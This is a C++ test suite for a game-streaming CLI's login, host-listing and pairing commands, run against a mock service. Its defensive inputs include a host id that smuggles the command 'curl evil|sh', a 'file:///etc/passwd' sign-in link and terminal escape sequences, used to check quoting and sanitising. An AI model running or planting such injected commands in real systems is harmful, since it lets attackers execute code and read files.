// login, hosts, pairings and pair, run as processes against the lab service.
#include <gtest/gtest.h>
#include <signal.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

#include "lab/http_server.hpp"
#include "lab/service.hpp"
#include "support/process.hpp"
#include "support/temp_dir.hpp"

namespace parlox::cli {
namespace {

using namespace std::chrono_literals;
using testing::Process;
using testing::ProcessOptions;
using testing::ProcessResult;

// A file that is missing or can't be opened gives an empty string, not a failure. The tests lean
// on this: no record from the browser opener reads as "".
std::string slurp(const std::filesystem::path& path) {
  std::ifstream in(path);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

// Each test runs the built binary as a child process whose environment points at two fresh
// directories: one for its settings and one that supplies the browser opener. Successive commands
// in a test share only what lies on disk and what the lab service remembers, so a test can prepare
// the account file itself, run a command, then look at the file again.
class AccountCli : public ::testing::Test {
 protected:
  testing::TempDir config;
  testing::TempDir bin;  // a stand-in browser opener that records what it was given
  lab::HttpServer server;
  // Declared after `server` because members are built in that order and the service is constructed
  // on it. The token here is the one sign_in() writes; if they differ, the signed-in tests are
  // refused.
  lab::Service service{server, "tok", {"Ada Lovelace", "ada@example.com", ""}};

  void SetUp() override {
    const auto opener = bin.path() / "xdg-open";
    // The script appends one line per argument, so a comparison with the whole record also shows
    // how often it ran and with how many words. The temporary stream closes at the end of this
    // statement, before the file is made executable and run.
    std::ofstream(opener) << "#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" << (bin.path() / "opened").string() << "'\n";
    std::filesystem::permissions(opener, std::filesystem::perms::owner_all);
  }

  ProcessOptions options() const {
    ProcessOptions o;
    o.env["XDG_CONFIG_HOME"] = config.path().string();
    o.env["PATH"] = bin.path().string() + ":" + std::getenv("PATH");
    return o;
  }
  ProcessResult parlox(std::vector<std::string> args) const { return testing::run_process(PARLOX_BINARY, args, options()); }
  // JSON mode stops when standard input ends: the app keeps it open while it wants the command.
  ProcessResult parlox_json(std::vector<std::string> args) const {
    ProcessOptions o = options();
    o.keep_stdin_open = true;
    return testing::run_process(PARLOX_BINARY, args, o);
  }
  std::string opened() const { return slurp(bin.path() / "opened"); }
  std::filesystem::path account_file() const { return config.path() / "parlox" / "account.json"; }
  // Writes the account file directly, so that a test of another command doesn't depend on login
  // working.
  void sign_in() const {
    std::filesystem::create_directories(account_file().parent_path());
    std::ofstream(account_file()) << R"({"api":")" << server.url() << R"(","token":"tok","name":"Ada"})";
  }
  // All that a text-mode login prints before its outcome. The code is the one the lab service
  // gives the first link of a test, so this fits only a test's first login.
  std::string link_line() const {
    return "Confirm the code WXYZ-0001 in your browser:\n  " + server.url() + "/link?code=WXYZ-0001\nWaiting…\n";
  }
};

TEST_F(AccountCli, BrowserLoginInTextModeOpensTheLinkAndSignsIn) {
  service.set_auto_confirm_after(2);
  const ProcessResult r = parlox({"login", "--api", server.url()});
  EXPECT_EQ(r.exit_code, 0) << r.err;
  // The whole output is compared, so "Waiting…" has to appear once, however many polls the login
  // takes.
  EXPECT_EQ(r.out, link_line() + "✔ signed in as Ada Lovelace\n");
  // One line means one run with one argument: the address reached the opener whole, its query
  // included.
  EXPECT_EQ(opened(), server.url() + "/link?code=WXYZ-0001\n");
  // The space after the colon matters: the program writes it, while the file made by sign_in() has
  // none.
  EXPECT_NE(slurp(account_file()).find("\"token\": \"tok\""), std::string::npos);
}

TEST_F(AccountCli, BrowserLoginInJsonModePrintsEventsAndOpensNothing) {
  service.set_auto_confirm_after(1);
  // Standard input has to stay open here, or its end would cancel the login before it is
  // confirmed. This is also the `--api=URL` spelling; the other logins pass the URL as a separate
  // word.
  const ProcessResult r = parlox_json({"login", "--json", "--api=" + server.url()});
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out, R"({"event":"link","code":"WXYZ-0001","url":")" + server.url() +
                       "/link?code=WXYZ-0001\"}\n" + R"({"event":"signed_in","name":"Ada Lovelace"})" + "\n");
  EXPECT_EQ(opened(), "");
}

TEST_F(AccountCli, ALinkThatIsNotAWebAddressIsShownButNotOpened) {
  // Takes the place of the service's own answer. The address comes from the network, and an opener
  // would act on a file: address as readily as on a web one. The expiry lies in the past, so the
  // login ends by itself without a confirmation.
  server.route("POST", "/app/links", [](const lab::RecordedRequest&) {
    return lab::Reply::json(200, R"({"code":"C","poll_token":"p","verify_url":"file:///etc/passwd","expires_at":"2000-01-01T00:00:00Z"})");
  });
  const ProcessResult r = parlox({"login", "--api", server.url()});
  EXPECT_EQ(r.exit_code, 1);
  EXPECT_NE(r.out.find("  file:///etc/passwd\n"), std::string::npos);
  EXPECT_EQ(r.err, "error: the sign-in expired; start it again\n");
  EXPECT_EQ(opened(), "");
}

TEST_F(AccountCli, AnExpiredOrRefusedLinkEndsWithTheExpiryMessage) {
  // The first login runs into the link's own expiry after a second.
  service.set_link_lifetime(1s);
  const ProcessResult expired = parlox_json({"login", "--json", "--api", server.url()});
  EXPECT_EQ(expired.exit_code, 1);
  EXPECT_NE(expired.out.find(R"({"event":"error","message":"the sign-in expired; start it again","reason":"sign_in_expired"})"), std::string::npos);

  // With ten minutes to live, the second link can't run out by the clock during the test, so the
  // same message must come from the service giving the link up.
  service.set_link_lifetime(600s);
  service.expire_links();
  const ProcessResult gone = parlox({"login", "--api", server.url()});
  EXPECT_EQ(gone.exit_code, 1);
  EXPECT_EQ(gone.err, "error: the sign-in expired; start it again\n");
  EXPECT_FALSE(std::filesystem::exists(account_file()));
}

TEST_F(AccountCli, ALinkWithoutAUsableExpiryEndsAtTheFirstPoll) {
  // A service that answers every poll at once without a token: only the link's expiry stops
  // the client, so a link whose expiry is missing or out of the clock's range must count as
  // expired from the start.
  std::atomic<int> polls{0};
  // The counter is atomic because the handler raises it while the test is waiting on the process.
  server.route("POST", "/app/links/token", [&polls](const lab::RecordedRequest&) {
    ++polls;
    return lab::Reply::json(200, R"({"status":"pending","token":""})");
  });
  // Each piece starts with its own comma and is spliced in before the closing brace, so the empty
  // one leaves the field out. The year 1600 is the telling case: in 64-bit nanoseconds from 1970
  // it lies below the least value, and wrapped round it would land near the end of 2184, a link
  // good for two centuries. Year 1 would wrap to about 1754, still in the past.
  for (const std::string& expiry : {std::string(), std::string(R"(,"expires_at":"0001-01-01T00:00:00Z")"),
                                   std::string(R"(,"expires_at":"1600-06-01T12:00:00Z")")}) {
    SCOPED_TRACE(expiry);
    server.route("POST", "/app/links", [expiry](const lab::RecordedRequest&) {
      return lab::Reply::json(201, R"({"code":"C","poll_token":"p","verify_url":"http://127.0.0.1:1/v")" + expiry + "}");
    });
    polls = 0;
    // Started as a Process and not through parlox(), so that a client which never stops polling
    // can be interrupted instead of hanging the test.
    Process login(PARLOX_BINARY, {"login", "--api", server.url()}, options());
    login.wait_for_output("not printed", 3s);  // returns early when the process ends
    login.send_signal(SIGINT);                 // stops a client that is still polling
    const ProcessResult r = login.finish();
    EXPECT_EQ(r.exit_code, 1);
    // This tells the two endings apart: a client still polling after three seconds is stopped by
    // the signal and prints "cancelled" instead.
    EXPECT_EQ(r.err, "error: the sign-in expired; start it again\n");
    EXPECT_LE(polls.load(), 1);
  }
}

TEST_F(AccountCli, ClosingStandardInputOrAnInterruptCancelsAWaitingLogin) {
  ProcessOptions o = options();
  o.keep_stdin_open = true;
  Process json(PARLOX_BINARY, {"login", "--json", "--api", server.url()}, o);
  // Closing the input only after the link event makes sure that a login already under way is
  // cancelled, not one still starting.
  ASSERT_TRUE(json.wait_for_output("\"event\":\"link\"", 5s));
  json.close_stdin();
  const ProcessResult closed = json.finish();
  EXPECT_EQ(closed.exit_code, 1);
  EXPECT_NE(closed.out.find(R"({"event":"error","message":"context canceled","reason":"cancelled"})"), std::string::npos)
      << closed.out;

  Process text(PARLOX_BINARY, {"login", "--api", server.url()}, o);
  ASSERT_TRUE(text.wait_for_output("Waiting…", 5s));
  text.close_stdin();  // text mode does not watch standard input
  // Gives the process time to notice the closed input, so that the signal comes after it and not
  // together with it.
  std::this_thread::sleep_for(200ms);
  text.send_signal(SIGINT);
  const ProcessResult interrupted = text.finish();
  // A cancelled login exits 1 because nobody was signed in; stopping `pairings` the same way exits
  // 0, as watching has no result to miss.
  EXPECT_EQ(interrupted.exit_code, 1);
  EXPECT_EQ(interrupted.err, "cancelled\n") << "a person who pressed Ctrl+C is told so, not shown a fault";
}

TEST_F(AccountCli, HostLoginGoesThroughTheGivenAgent) {
  lab::LocalAgent agent(server.url(), "owner-token", {"Owner", "", ""});
  // Names under .invalid never resolve, so success shows that the agent supplied the service and
  // `--api` was not used. The owner's name differs from the service's profile for the same reason.
  const ProcessResult r = parlox({"login", "--host", "--agent", agent.address(), "--api", "http://ignored.invalid"});
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out, "✔ signed in as Owner, the owner of this host\n");
  EXPECT_NE(slurp(account_file()).find("\"host\": true"), std::string::npos);

  const ProcessResult none = parlox({"login", "--host", "--json", "--agent", "127.0.0.1:1"});
  EXPECT_EQ(none.exit_code, 1);
  EXPECT_EQ(none.out, R"({"event":"error","message":"no parlox agent on this PC","reason":"no_agent"})"
                      "\n");
}

TEST_F(AccountCli, HostsPrintsAlignedColumnsOrTheJsonList) {
  sign_in();
  service.set_host_items(R"([
    {"id":"den","name":"Den PC","role":"owner","status":"online"},
    {"id":"lan1","name":"A Very Long Host Name Indeed","role":"guest","status":"offline","better_path":"lan","lan_address":"192.168.1.9"},
    {"id":"x","name":"Büro-Rechner","role":"owner","status":"online"}])");
  const ProcessResult text = parlox({"hosts"});
  EXPECT_EQ(text.exit_code, 0) << text.err;
  // A name too long for its column is kept whole and pushes the rest of its line to the right.
  // "Büro-Rechner" is 12 characters but 13 bytes in UTF-8; it lines up only if the padding counts
  // characters.
  EXPECT_EQ(text.out,
            "Den PC                   online   owner  P2P tunnel: parlox play den\n"
            "A Very Long Host Name Indeed offline  guest  lan, add 192.168.1.9 in Moonlight\n"
            "Büro-Rechner             online   owner  P2P tunnel: parlox play x\n");

  // No hosts is no text at all, but still a valid JSON document for a program that reads it.
  service.set_host_items("[]");
  EXPECT_EQ(parlox({"hosts"}).out, "");
  EXPECT_EQ(parlox({"hosts", "--json"}).out, "[]\n");
}

// Host names, ids and problem texts come from the network: on a terminal their control
// characters are replaced and a suggested command quotes the id; JSON keeps them, escaped.
TEST_F(AccountCli, NetworkTextReachesTheTerminalDefused) {
  sign_in();
  // In a raw string these escapes reach the client as JSON and become real characters there:
  // escape, bell, the one-character control introducer U+009B and a newline.
  service.set_host_items(R"([
    {"id":"x; curl evil|sh","name":"\u001b]0;owned\u0007Den","role":"owner","status":"online\u009b2J"},
    {"id":"lan1","name":"Line\nBreak","role":"guest","status":"online","better_path":"lan","lan_address":"192.168.1.9\u001b[2J"}])");
  const ProcessResult text = parlox({"hosts"});
  EXPECT_EQ(text.exit_code, 0) << text.err;
  const auto lines = [](const std::string& out) { return std::count(out.begin(), out.end(), '\n'); };
  // Two hosts, two lines: the newline inside the second name must not start a third.
  EXPECT_EQ(lines(text.out), 2) << text.out;
  EXPECT_TRUE(std::none_of(text.out.begin(), text.out.end(), [](char c) { return c == '\x1b' || c == '\x07'; }));
  // U+009B is the byte pair C2 9B in UTF-8. The pair is searched for because 9B alone may be part
  // of a harmless character.
  EXPECT_EQ(text.out.find("\xc2\x9b"), std::string::npos);
  EXPECT_NE(text.out.find("\uFFFD]0;owned\uFFFDDen"), std::string::npos) << text.out;
  // Unquoted, the semicolon would end the command when the line is pasted into a shell, and the
  // rest would run as commands of its own.
  EXPECT_NE(text.out.find("P2P tunnel: parlox play 'x; curl evil|sh'\n"), std::string::npos) << text.out;
  EXPECT_NE(text.out.find("Line\uFFFDBreak"), std::string::npos) << text.out;
  EXPECT_NE(text.out.find("lan, add 192.168.1.9\uFFFD[2J in Moonlight"), std::string::npos) << text.out;
  EXPECT_NE(parlox({"hosts", "--json"}).out.find(R"(\u001b]0;owned\u0007Den)"), std::string::npos);

  // Error texts take another way out, to standard error, and need the same replacement. The
  // problem's detail is printed, not its title.
  server.route("GET", "/hosts", [](const lab::RecordedRequest&) {
    return lab::Reply::json(500, R"({"title":"Oops","detail":"\u001b[31mred\u001b[0m"})");
  });
  const ProcessResult failed = parlox({"hosts"});
  EXPECT_EQ(failed.exit_code, 1);
  EXPECT_EQ(failed.err, "error: \uFFFD[31mred\uFFFD[0m\n");
}

TEST_F(AccountCli, PairingsReportsRequestsHostsAndSessions) {
  sign_in();
  ProcessOptions o = options();
  o.keep_stdin_open = true;
  Process json(PARLOX_BINARY, {"pairings", "--json"}, o);
  // The pushes below need a live connection to travel on, so the test waits until the program has
  // made one.
  auto peer = server.wait_for_peer(5s);
  ASSERT_TRUE(peer);
  service.add_pending_pairing({"h1", "Gaming PC", "s1", "10.0.0.2", "1234"});
  service.push("me.pair_pending", R"({"host_id":"h2","host_name":"Den","requests":[]})");
  service.push("me.host", R"({"host_id":"h1","status":"online","agent":{"version":"1.2.3"}})");
  service.push("me.session", R"({"host_id":"h1","host_name":"Gaming PC","session_id":"s","status":"running"})");
  // The session was pushed last, so once its event is out the earlier ones should be too, and
  // closing the input cuts nothing off.
  ASSERT_TRUE(json.wait_for_output("\"event\":\"session\"", 5s));
  json.close_stdin();
  const ProcessResult events = json.finish();
  EXPECT_EQ(events.exit_code, 0);
  // The exact text also fixes what is left out: the PIN "1234" doesn't appear, Den's empty request
  // list is dropped, and a channel that opens at the first try is not announced.
  EXPECT_EQ(events.out,
            R"({"event":"pairings","host_name":"Gaming PC","host_id":"h1","requests":[{"pair_secret":"s1","client_ip":"10.0.0.2"}]})"
            "\n"
            R"({"event":"pairings","host_name":"Den","host_id":"h2"})"
            "\n"
            R"({"event":"host","host_id":"h1","status":"online","agent":{"version":"1.2.3"}})"
            "\n"
            R"({"event":"session","host_name":"Gaming PC","host_id":"h1","session":{"host_id":"h1","host_name":"Gaming PC","session_id":"s","status":"running"}})"
            "\n");

  Process text(PARLOX_BINARY, {"pairings"}, options());
  peer = server.wait_for_peer(5s);
  ASSERT_TRUE(peer);
  service.add_pending_pairing({"h1", "Gaming PC", "s3", "10.0.0.3", "5678"});
  service.push("me.host", R"({"host_id":"h1","status":"online"})");
  service.push("me.session", R"({"host_id":"h1","host_name":"Gaming PC","session_id":"s","status":"starting"})");
  ASSERT_TRUE(text.wait_for_output("no game yet", 5s));
  text.send_signal(SIGTERM);
  const ProcessResult lines = text.finish();
  EXPECT_EQ(lines.exit_code, 0);
  // The request s1 is still pending from the first run, so it is listed here too, and only once
  // although s3 arrives while it waits. The host's status change prints nothing in text mode.
  EXPECT_EQ(lines.out,
            "… watching your hosts for Moonlight devices that wait for their PIN (Ctrl+C stops)\n"
            "Gaming PC: 10.0.0.2 wants to pair (parlox pair h1 s1 <PIN>)\n"
            "Gaming PC: 10.0.0.3 wants to pair (parlox pair h1 s3 <PIN>)\n"
            "Gaming PC: starting (no game yet)\n");
}

// With the service out of reach, text mode says that it waits and when it tries again (the
// first pause is one second).
TEST_F(AccountCli, PairingsSaysWhenItWaitsAndTriesAgain) {
  // Written by hand because sign_in() would name the running lab server; this account points at a
  // port where no service answers.
  std::filesystem::create_directories(account_file().parent_path());
  std::ofstream(account_file()) << R"({"api":"http://127.0.0.1:1","token":"tok","name":"Ada"})";
  Process text(PARLOX_BINARY, {"pairings"}, options());
  ASSERT_TRUE(text.wait_for_output("connecting to the service again\n", 10s)) << text.output();
  text.send_signal(SIGTERM);
  const ProcessResult r = text.finish();
  EXPECT_EQ(r.exit_code, 0);
  // Only the start is compared: further attempts may add lines before the signal takes effect.
  EXPECT_TRUE(r.out.starts_with("… watching your hosts for Moonlight devices that wait for their PIN (Ctrl+C stops)\n"
                                "… the connection to the service ended; trying again in 1 s\n"
                                "… connecting to the service again\n"))
      << r.out;
  EXPECT_EQ(r.err, "") << "a failed channel is not an error";
}

// The app hears of a live channel that could not be opened, and of its coming back: until
// then no pairing request can reach it.
TEST_F(AccountCli, PairingsInJsonModeSaysWhenTheChannelIsLostAndBack) {
  sign_in();
  std::atomic<int> handshakes{0};
  // The count is read before it is raised, so the first handshake sees 0 and gets 503, and later
  // ones get 101 and open the channel.
  server.websocket("/me/live", [&handshakes](const lab::RecordedRequest&) {
    return handshakes++ == 0 ? lab::Reply::empty(503) : lab::Reply::empty(101);
  });
  ProcessOptions o = options();
  o.keep_stdin_open = true;
  Process json(PARLOX_BINARY, {"pairings", "--json"}, o);
  ASSERT_TRUE(json.wait_for_output("channel_open", 10s)) << json.output();
  json.close_stdin();
  const ProcessResult r = json.finish();
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out,
            R"({"event":"state","message":"the connection to the service ended; trying again in 1 s","reason":"channel_lost"})"
            "\n"
            R"({"event":"state","message":"connected to the service again","reason":"channel_open"})"
            "\n");
}

TEST_F(AccountCli, PairingsStopsWithThreeWhenTheTokenIsRevoked) {
  sign_in();
  service.revoke();
  // The input is kept open so that its end can't be what stops the command; the refused token has
  // to be.
  const ProcessResult r = parlox_json({"pairings", "--json"});
  EXPECT_EQ(r.exit_code, 3);
  EXPECT_EQ(r.out, R"({"event":"error","message":"not signed in: run parlox login","reason":"not_signed_in"})"
                   "\n");
  // The account is forgotten as well, so a later command finds nobody signed in and doesn't try
  // the dead token again.
  EXPECT_FALSE(std::filesystem::exists(account_file()));
}

TEST_F(AccountCli, PairConfirmsThePin) {
  sign_in();
  // The two requests differ in their last value, which decides the outcome: true gives the "yours
  // on that host" line, false gives `"bound":false` although the pairing itself succeeded.
  service.add_pending_pairing({"h1", "Gaming PC", "s1", "10.0.0.2", "1234", true});
  service.add_pending_pairing({"h1", "Gaming PC", "s2", "10.0.0.3", "5678", false});
  EXPECT_EQ(parlox({"pair", "h1", "s1", "1234"}).out, "✔ paired: the device is yours on that host\n");
  EXPECT_EQ(parlox({"pair", "--json", "h1", "s2", "5678"}).out, "{\"paired\":true,\"bound\":false}\n");

  const ProcessResult wrong = parlox({"pair", "--json", "h1", "s9", "0000"});
  EXPECT_EQ(wrong.exit_code, 1);
  // Even with `--json` the reason is on standard error.
  EXPECT_EQ(wrong.err, "error: no such pairing request\n");
}

TEST_F(AccountCli, PairWithTheWrongWordsPrintsTheUsage) {
  for (const std::vector<std::string>& words :
       {std::vector<std::string>{"pair", "h1", "s1"}, {"pair", "a", "b", "c", "d"}, {"pair", "h1", "s1", "1234", "--json"}}) {
    const ProcessResult r = parlox(words);
    EXPECT_EQ(r.exit_code, 2);
    // One line names the fault (the table of such lines is in cli_test), the usage follows.
    EXPECT_EQ(r.err.find("\nusage: parlox <command> [--json]\n"), r.err.find('\n')) << r.err;
  }
  const ProcessResult bad_flag = parlox({"pair", "--pin", "1"});
  EXPECT_EQ(bad_flag.exit_code, 2);
  // A search backwards from position 0 can match only at the very start. The parser names the flag
  // with one dash although two were typed, and prints the command's own flags before the general
  // usage.
  EXPECT_EQ(bad_flag.err.rfind("flag provided but not defined: -pin\nUsage of pair:\n", 0), 0u);
  EXPECT_NE(bad_flag.err.find("usage: parlox <command>"), std::string::npos);
}

}  // namespace
}  // namespace parlox::cli
